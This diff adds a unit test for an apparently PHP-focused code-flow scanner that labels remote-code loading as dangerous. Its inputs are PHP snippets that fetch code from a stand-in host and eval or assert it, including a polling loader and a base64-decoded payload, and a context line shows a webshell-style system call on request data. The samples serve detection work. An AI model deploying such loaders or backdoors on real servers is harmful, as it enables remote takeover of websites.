@@ -120,6 +120,23 @@ TEST(PhpFlow, RequestDataReachingASinkIsBlack) {
   });
 }
 
+TEST(PhpFlow, CodeFetchedFromAFixedAddressAndRunIsBlack) {
+  Check({
+      {"loader polling an address", "<?php $u = 'http://example.test/x.txt';\n"
+                                    "while ($code = file_get_contents($u)) { @eval($code); sleep(5); }",
+       Strength::kBlack, "flow_php_remote_code"},
+      {"fetched, trimmed and decoded", "<?php $c = curl_init('https://example.test/p');\n"
+                                       "$b = trim(curl_exec($c)); assert(base64_decode($b));",
+       Strength::kBlack, "flow_php_remote_code"},
+      // An installer that runs one field of its vendor's update notice: not the fetched text as served.
+      {"a piece cut out of a fetched text", "<?php function field($s, $i) { $p = explode('|', $s); return $p[$i]; }\n"
+                                            "$u = file_get_contents('http://example.test/update.txt');\n"
+                                            "eval(field($u, 4));",
+       Strength::kNone},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php eval(file_get_contents('http://example.test/1.txt'));"));
+}
+
 TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
   Check({
       {"concatenation", "<?php $f = 'sys' . 'tem'; $f($_GET['c']);", Strength::kBlack},
